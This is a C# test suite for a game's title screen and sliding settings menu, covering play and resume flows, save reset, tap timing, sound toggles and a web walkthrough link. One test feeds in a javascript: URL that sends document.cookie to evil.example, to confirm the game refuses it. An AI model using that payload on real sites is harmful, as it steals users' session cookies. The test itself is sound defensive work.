/*
 * Exercises the title screen, the sliding menu and its buttons by driving a simulated game through
 * taps, presses and waits, then reading object visibility, static game state, log lines and page
 * scripts. Most tests build a room with GameHarness.Room, either on an empty data folder or on a
 * save written beforehand, and two load the core fixture instead. The usual path is Play, then the
 * instructions, then Start, after which the menu can be used. Global and Menu_Script hold static
 * state that the game code and the tests share, so a test must set or reach the state it relies on
 * before its next tap.
 */
using Quillbrook.Engine.Hosting;
using Quillbrook.Engine.Logging;
using Quillbrook.Game.Platform;
using Quillbrook.Game.Tests.Support;

namespace Quillbrook.Game.Tests.Core;

/// <summary>
/// Membership in the collection makes xUnit run these tests one after another with the others in
/// it. That matters because they read and write static fields such as Global.mouse_enabled and
/// Menu_Script.clk_enab, which parallel tests would change under each other.
/// </summary>
[Collection(GameCollection.Name)]
public sealed class TitleMenuTests
{
    /// <summary>
    /// Uses the state in the hierarchy, so an object also counts as hidden when only a parent is
    /// off: hiding /Title/Play_Page makes this false for its Alert as well.
    /// </summary>
    private static bool Active(GameHarness game, string path) => game.Get(path).ActiveInHierarchy;

    /// <summary>
    /// First throws when no sound has this name, so a renamed sound entry fails the test with an
    /// exception instead of reading as silence.
    /// </summary>
    private static bool MusicPlaying(GameHarness game) =>
        game.Hub.GetComponent<AudioManager>()!.sounds.First(s => s.name == "Bg_snd").source!.IsPlaying;

    /// <summary>The room with a game in progress in its save file: item 7 held, clue 3 seen, the player left in room 3.</summary>
    private static GameHarness InProgress(RuntimePlatform platform = RuntimePlatform.Desktop)
    {
        string folder = GameHarness.NewDataFolder();
        // The array has five entries with the 7 last, while a reset leaves four zeros, so length
        // and content both tell kept progress from reset progress.
        var saved = new Global.SaveData { resume = true, inv_arr = [0, 0, 0, 0, 7] };
        saved.seen_arr[3] = true;
        // The save has to be on disk before the room is built on the same folder, otherwise the
        // title would come up without its Resume button.
        new SaveFileStore(Path.Combine(folder, "quillbrook.txt"), new Log()).Save(saved);
        var game = GameHarness.Room(platform, folder);
        game.Frames(1);
        return game;
    }

    /// <summary>
    /// Walks the same route a new player takes on an empty data folder, so the menu tests start
    /// from fresh progress with the title closed.
    /// </summary>
    private static GameHarness InRoom()
    {
        var game = GameHarness.Room();
        game.Frames(1);
        game.Tap("/Title/Play_Page/Play");
        game.Tap("/Title/inst/Start");
        game.Wait(0.5);
        return game;
    }

    [Fact]
    public void Without_a_game_in_progress_play_goes_straight_to_the_instructions_and_start_enters_the_first_room()
    {
        using var game = GameHarness.Room();
        game.Frames(1);
        // No save was written here, so there is nothing to resume. This is the condition that lets
        // Play skip the warning.
        Assert.False(Active(game, "/Title/Play_Page/Resume"));

        game.Tap("/Title/Play_Page/Play");
        Assert.True(Active(game, "/Title/inst"));
        Assert.False(Active(game, "/Title/Play_Page"));
        Assert.False(Active(game, "/Title/Play_Page/Alert"));

        game.Tap("/Title/inst/Start");
        Assert.False(Active(game, "/Title"));
        foreach (string shown in new[] { "/Menu", "/Bg1", "/black", "/inventory", "/inventory/strip/Boxes" })
        {
            Assert.True(Active(game, shown), shown + " should be shown");
        }

        Assert.True(MusicPlaying(game));
        // This log line is the visible trace of the reset; the resume test checks that it is
        // absent.
        Assert.Contains("Data reset complete!", game.LogLines);
    }

    [Fact]
    public void With_a_game_in_progress_play_warns_first_cancel_hides_the_warning_and_the_next_play_shows_the_instructions()
    {
        using var game = InProgress();
        Assert.True(Active(game, "/Title/Play_Page/Resume"));

        game.Tap("/Title/Play_Page/Play");
        Assert.True(Active(game, "/Title/Play_Page/Alert"));
        // The first Play stops at the warning. Only Yes, or a second Play after No, goes on to the
        // instructions.
        Assert.False(Active(game, "/Title/inst"));

        game.Tap("/Title/Play_Page/Alert/No");
        Assert.False(Active(game, "/Title/Play_Page/Alert"));

        game.Tap("/Title/Play_Page/Play");
        Assert.True(Active(game, "/Title/inst"));
        Assert.False(Active(game, "/Title/Play_Page"));
    }

    [Fact]
    public void The_warning_covers_the_buttons_under_it_and_yes_leads_to_the_instructions()
    {
        using var game = InProgress();
        game.Tap("/Title/Play_Page/Play");

        // Resume lies under the open warning. If the tap got through to it, the title would close,
        // so a title that is still active shows that the warning took the tap.
        game.Tap("/Title/Play_Page/Resume");
        Assert.True(Active(game, "/Title"));
        Assert.True(Active(game, "/Title/Play_Page/Alert"));

        game.Tap("/Title/Play_Page/Alert/Yes");
        Assert.True(Active(game, "/Title/inst"));
    }

    [Fact]
    public void Play_resets_the_saved_progress()
    {
        using var game = InProgress();
        game.Tap("/Title/Play_Page/Play");
        game.Tap("/Title/Play_Page/Alert/Yes");

        game.Tap("/Title/inst/Start");

        Assert.False(Global.seen_arr[3]);
        // The saved five entries ending in 7 have been replaced by four zeros, so the held item is
        // gone along with the seen clue.
        Assert.Equal([0, 0, 0, 0], Global.inv_arr);
        Assert.True(Active(game, "/Bg1"));
        Assert.True(MusicPlaying(game));
    }

    [Fact]
    public void Resume_keeps_the_progress_and_always_starts_in_the_first_room()
    {
        using var game = InProgress();

        game.Tap("/Title/Play_Page/Resume");

        Assert.True(Global.seen_arr[3]);
        Assert.Equal([0, 0, 0, 0, 7], Global.inv_arr);
        Assert.DoesNotContain("Data reset complete!", game.LogLines);
        Assert.False(Active(game, "/Title"));
        // The save puts the player in room 3, yet Bg1 is the background shown: resuming restores
        // items and clues but not the place.
        Assert.True(Active(game, "/Bg1"));
        Assert.True(Active(game, "/Menu"));
        Assert.True(MusicPlaying(game));
    }

    [Fact]
    public void The_menu_slides_open_and_closed_between_its_two_positions()
    {
        using var game = InRoom();
        var menu = game.Get("/Menu");
        // The closed position is x = 639 and the open one x = 256, so the menu travels 383 units
        // to the left when it opens.
        Assert.Equal(639f, menu.Transform.LocalPosition.X);
        Assert.False(Active(game, "/Menu/Walkthrough"));

        game.Tap("/Menu/setting_btn");
        // On opening, menu_open turns true at once, before the slide has moved the menu, while
        // mouse_enabled stays false until the slide is over.
        Assert.True(Global.menu_open);
        Assert.False(Global.mouse_enabled);
        Assert.True(Active(game, "/Menu/setting_btn/close"));
        Assert.False(Active(game, "/Menu/setting_btn/on"));
        foreach (string button in new[] { "Walkthrough", "bg_sound", "sfx_sound" })
        {
            Assert.True(Active(game, "/Menu/" + button));
        }

        // 0.4 s outlasts the slide. The position is then compared to three decimals because it is
        // the result of an animation.
        game.Wait(0.4);
        Assert.Equal(256f, menu.Transform.LocalPosition.X, 3);
        Assert.True(Global.mouse_enabled);

        game.Tap("/Menu/setting_btn");
        Assert.True(Active(game, "/Menu/setting_btn/on"));
        Assert.False(Active(game, "/Menu/setting_btn/close"));
        // Closing is not the mirror image of opening: the icon changes at once, but menu_open and
        // the three buttons stay on until the slide has ended.
        Assert.True(Global.menu_open);
        Assert.True(Active(game, "/Menu/Walkthrough"));

        game.Wait(0.4);
        Assert.Equal(639f, menu.Transform.LocalPosition.X, 3);
        Assert.False(Global.menu_open);
        foreach (string button in new[] { "Walkthrough", "bg_sound", "sfx_sound" })
        {
            Assert.False(Active(game, "/Menu/" + button));
        }
    }

    [Fact]
    public void A_second_press_within_the_tap_window_is_ignored()
    {
        using var game = InRoom();
        game.Tap("/Menu/setting_btn");

        game.Wait(0.1);
        game.Tap("/Menu/setting_btn");
        Assert.True(Active(game, "/Menu/setting_btn/close"));
        // The counter is still 1 from the first tap, and the close icon still shows, so the second
        // tap did not start closing the menu.
        Assert.Equal(1, Menu_Script.clk_enab);

        // 0.1 s and 0.35 s add up to 0.45 s since the accepted tap, which is past the window, so
        // this tap closes the menu.
        game.Wait(0.35);
        game.Tap("/Menu/setting_btn");
        Assert.True(Active(game, "/Menu/setting_btn/on"));
    }

    [Fact]
    public void A_closed_gate_ignores_menu_taps_without_locking_the_menu()
    {
        using var game = InRoom();
        Global.mouse_enabled = false;

        game.Tap("/Menu/setting_btn");
        Assert.False(Global.menu_open);
        // The line is the text click_fun followed by the state of the input gate, so False records
        // a press that found it closed.
        Assert.Contains("click_funFalse", game.LogLines);

        // A press accepted, and the gate closed by something else before the release: that tap is dropped, the next works.
        Global.mouse_enabled = true;
        game.Host.Press("/Menu/setting_btn");
        Global.mouse_enabled = false;
        game.Host.Release("/Menu/setting_btn");
        Assert.False(Global.menu_open);
        // The counter must return to 0 even though the tap was dropped; left at 1 it would block
        // the tap that follows.
        Assert.Equal(0, Menu_Script.clk_enab);

        Global.mouse_enabled = true;
        game.Tap("/Menu/setting_btn");
        Assert.True(Global.menu_open);
    }

    [Theory]
    [InlineData("setting_btn")]
    [InlineData("bg_sound")]
    [InlineData("sfx_sound")]
    [InlineData("Walkthrough")]
    public void A_press_released_away_from_a_menu_button_does_nothing_and_frees_the_menu(string button)
    {
        // The web platform is used so that a walkthrough tap would show up as a page script, which
        // the script count below can detect.
        using var game = GameHarness.Room(RuntimePlatform.WebGL);
        game.Frames(1);
        game.Tap("/Title/Play_Page/Play");
        game.Tap("/Title/inst/Start");
        game.Wait(0.5);
        // The other buttons are active only while the menu is open, so it is opened first and
        // given time to finish sliding.
        if (button != "setting_btn")
        {
            game.Tap("/Menu/setting_btn");
            game.Wait(0.4);
        }

        // Records everything the four buttons can change before the press, so one set of
        // comparisons serves each case.
        bool menuOpen = Global.menu_open, effects = Global.vfx_sound, music = MusicPlaying(game);
        var target = game.Get("/Menu/" + button);
        var rest = target.Transform.LocalScale;
        var page = (SimulatedHostingPage)GamePlatform.current.page;
        int scripts = page.Scripts.Count();

        game.Host.Press("/Menu/" + button);
        // The pointer is moved onto the background before the release, so the button gets a press
        // but no release over itself.
        game.Host.Move(game.Host.CentreOf("/Bg1"));
        game.Host.Release();
        game.Wait(0.2);

        Assert.Equal(menuOpen, Global.menu_open);
        Assert.Equal(effects, Global.vfx_sound);
        Assert.Equal(music, MusicPlaying(game));
        Assert.Equal(scripts, page.Scripts.Count());
        Assert.Equal(rest, target.Transform.LocalScale);
        Assert.Equal(0, Menu_Script.clk_enab);

        // The next tap on the same button acts.
        game.Tap("/Menu/" + button);
        // An accepted tap closes the input gate immediately, which makes this a check that works
        // for all four buttons whatever their own effect is.
        Assert.False(Global.mouse_enabled);
    }

    [Fact]
    public void Switching_effects_off_leaves_the_music_and_switching_music_off_leaves_the_effects()
    {
        using var game = InRoom();
        game.Tap("/Menu/setting_btn");
        game.Wait(0.4);

        game.Tap("/Menu/sfx_sound");
        Assert.False(Global.vfx_sound);
        Assert.True(Active(game, "/Menu/sfx_sound/off"));
        Assert.False(Active(game, "/Menu/sfx_sound/on"));
        Assert.True(MusicPlaying(game));
        // Each tap is followed by 0.4 s so that the next one falls outside the tap window and is
        // not ignored.
        game.Wait(0.4);

        game.Tap("/Menu/bg_sound");
        Assert.False(MusicPlaying(game));
        Assert.True(Active(game, "/Menu/bg_sound/off"));
        // Turning the music off must leave the effects flag as the earlier tap set it.
        Assert.False(Global.vfx_sound);
        game.Wait(0.4);

        game.Tap("/Menu/bg_sound");
        Assert.True(MusicPlaying(game));
        Assert.True(Active(game, "/Menu/bg_sound/on"));
        game.Wait(0.4);

        game.Tap("/Menu/sfx_sound");
        Assert.True(Global.vfx_sound);
        Assert.True(Active(game, "/Menu/sfx_sound/on"));
    }

    [Fact]
    public void Every_accepted_menu_tap_saves()
    {
        using var game = InRoom();
        // With the old save deleted, whatever is read below must have been written by the menu
        // tap. The flag set next exists only in memory until then.
        File.Delete(game.SavePath);
        Global.obj_arr[11] = true;

        game.Tap("/Menu/setting_btn");

        Assert.True(game.ReadSave()!.obj_arr[11]);
    }

    [Fact]
    public void Walkthrough_on_the_web_opens_the_page_in_a_new_tab_and_the_button_springs_back()
    {
        using var game = GameHarness.Room(RuntimePlatform.WebGL);
        game.Frames(1);
        game.Tap("/Title/Play_Page/Play");
        game.Tap("/Title/inst/Start");
        game.Tap("/Menu/setting_btn");
        game.Wait(0.4);
        var button = game.Get("/Menu/Walkthrough");
        var rest = button.Transform.LocalScale;

        game.Host.Press("/Menu/Walkthrough");
        game.Wait(0.15);
        // 0.15 s is enough for the press to shrink the button to 90 percent of its resting width;
        // the release then brings back the full scale.
        Assert.Equal(rest.X * 0.9f, button.Transform.LocalScale.X, 3);
        game.Host.Release("/Menu/Walkthrough");
        game.Wait(0.2);

        var page = (SimulatedHostingPage)GamePlatform.current.page;
        // Comparing the whole list also proves that one tap opens one tab. The address is joined
        // in unescaped, which matches only while it holds no character that needs escaping.
        Assert.Equal(["window.open('" + game.Hub.walkthrough + "', '_blank')"], page.Scripts);
        Assert.Equal(rest, button.Transform.LocalScale);
    }

    [Fact]
    public void An_address_with_a_quote_stays_one_script_string()
    {
        using var game = GameHarness.Fixture(CoreFixture.Yaml, RuntimePlatform.WebGL);
        TapWalkthroughInTheOpenMenu(game);

        var page = (SimulatedHostingPage)GamePlatform.current.page;
        // In the script the quote is preceded by a backslash, so the string literal runs on to the
        // real closing quote instead of ending after walk.
        Assert.Equal(["window.open('https://example.org/walk\\'through', '_blank')"], page.Scripts);
    }

    [Fact]
    public void A_script_address_for_the_walkthrough_is_refused_on_the_web_and_never_reaches_the_page()
    {
        using var game = GameHarness.Fixture(CoreFixture.Yaml, RuntimePlatform.WebGL);
        game.Frames(1);
        // Replaced after the first frame and before the tap, so the button has to use the hub's
        // current value.
        game.Hub.walkthrough = "javascript:document.location='https://evil.example/?'+document.cookie";
        TapWalkthroughInTheOpenMenu(game);

        var page = (SimulatedHostingPage)GamePlatform.current.page;
        Assert.Empty(page.Scripts);
        Assert.Contains(game.LogLines, l => l.Contains("Walkthrough: not opening the address", StringComparison.Ordinal));
    }

    /// <summary>Shows the menu of the core fixture, opens it and taps its walkthrough button.</summary>
    private static void TapWalkthroughInTheOpenMenu(GameHarness game)
    {
        game.Frames(1);
        // The fixture is not taken through Play and Start, so the title is hidden and the menu
        // shown by hand, with a frame run before the first tap.
        game.Get("/Title").SetActive(false);
        game.Get("/Menu").SetActive(true);
        game.Frames(1);
        game.Tap("/Menu/setting_btn");
        game.Wait(0.4);
        game.Tap("/Menu/Walkthrough");
    }
}
